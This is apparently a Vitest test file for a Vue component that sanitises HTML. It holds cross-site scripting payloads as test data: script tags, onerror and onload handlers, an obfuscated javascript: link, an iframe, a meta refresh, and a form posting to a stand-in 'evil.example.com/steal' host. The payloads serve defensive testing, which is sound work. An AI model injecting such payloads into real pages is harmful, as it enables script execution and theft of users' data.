import { afterEach, describe, expect, it, vi } from 'vitest'
import { flushPromises, mount as mountNow } from '@vue/test-utils'
import { openLink } from '@/utils/linkOpener'
import SafeHtml from './SafeHtml.vue'

// vi.mock is hoisted above the imports, so SafeHtml gets this stub as well. It returns a promise,
// so a caller that chains on the result keeps working.
vi.mock('@/utils/linkOpener', () => ({ openLink: vi.fn(() => Promise.resolve()) }))

// The sanitiser loads with the first HTML shown: each case waits for it before looking.
async function mount(...args: Parameters<typeof mountNow<typeof SafeHtml>>) {
  const wrapper = mountNow(...args)
  await vi.dynamicImportSettled()
  await flushPromises()
  return wrapper
}

const ran = () => (window as unknown as { __ran?: string }).__ran

afterEach(() => {
  delete (window as unknown as { __ran?: string }).__ran
  vi.mocked(openLink).mockClear()
  // The tests do not unmount their wrappers themselves; emptying the body takes the attached
  // elements out of the next test's way.
  document.body.innerHTML = ''
})

describe('hostile HTML is rendered inert', () => {
  it.each([
    ['a script', '<p>ok</p><script>window.__ran = "script"</script>', 'script'],
    ['an onerror handler', '<img src="x" onerror="window.__ran = \'onerror\'">', '[onerror]'],
    ['an svg onload', '<svg onload="window.__ran = \'svg\'"><circle r="1"></circle></svg>', 'svg'],
    ['a javascript: link', '<a href="javascript:window.__ran=\'link\'">go</a>', 'a[href]'],
    ['a javascript: link in disguise', '<a href="  JaVaScRiPt&colon;window.__ran=1">go</a>', 'a[href]'],
    ['a data: link', '<a href="data:text/html,<script>1</script>">go</a>', 'a[href]'],
    ['an iframe', '<iframe src="javascript:window.__ran=\'frame\'"></iframe>', 'iframe'],
    ['an object', '<object data="x.swf"></object>', 'object'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example.com">', 'meta'],
  ])('%s', async (_case, html, gone) => {
    const wrapper = await mount(SafeHtml, { props: { html }, attachTo: document.body })
    expect(wrapper.find(gone).exists()).toBe(false)
    expect(ran()).toBeUndefined()
  })

  it('keeps the harmless markup', async () => {
    const wrapper = await mount(SafeHtml, { props: { html: '<p><strong>好</strong></p><table><tr><td>续航</td></tr></table><img src="a.png">' } })
    expect(wrapper.find('strong').text()).toBe('好')
    expect(wrapper.find('td').text()).toBe('续航')
    expect(wrapper.find('img').attributes('src')).toBe('a.png')
  })

  it.each([
    ['a web address', 'https://help.example.com/guide'],
    ['a page of the app', '/pages/goods/goods_details/index?id=1'],
  ])('a tapped link to %s goes through the link opener, never replacing the app', async (_case, href) => {
    const wrapper = await mount(SafeHtml, { props: { html: `<a href="${href}"><span>看</span></a>` }, attachTo: document.body })
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    wrapper.find('span').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(openLink).toHaveBeenCalledWith(href)
  })

  it('a link stripped of its address does nothing', async () => {
    const wrapper = await mount(SafeHtml, { props: { html: '<a href="javascript:alert(1)">go</a>' }, attachTo: document.body })
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    wrapper.find('a').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(openLink).not.toHaveBeenCalled()
  })

  it('a form sends nothing', async () => {
    const wrapper = await mount(SafeHtml, { props: { html: '<form action="https://evil.example.com/steal"><input name="phone"></form>' }, attachTo: document.body })
    const submit = new Event('submit', { bubbles: true, cancelable: true })
    wrapper.find('form').element.dispatchEvent(submit)
    expect(submit.defaultPrevented).toBe(true)
  })
})
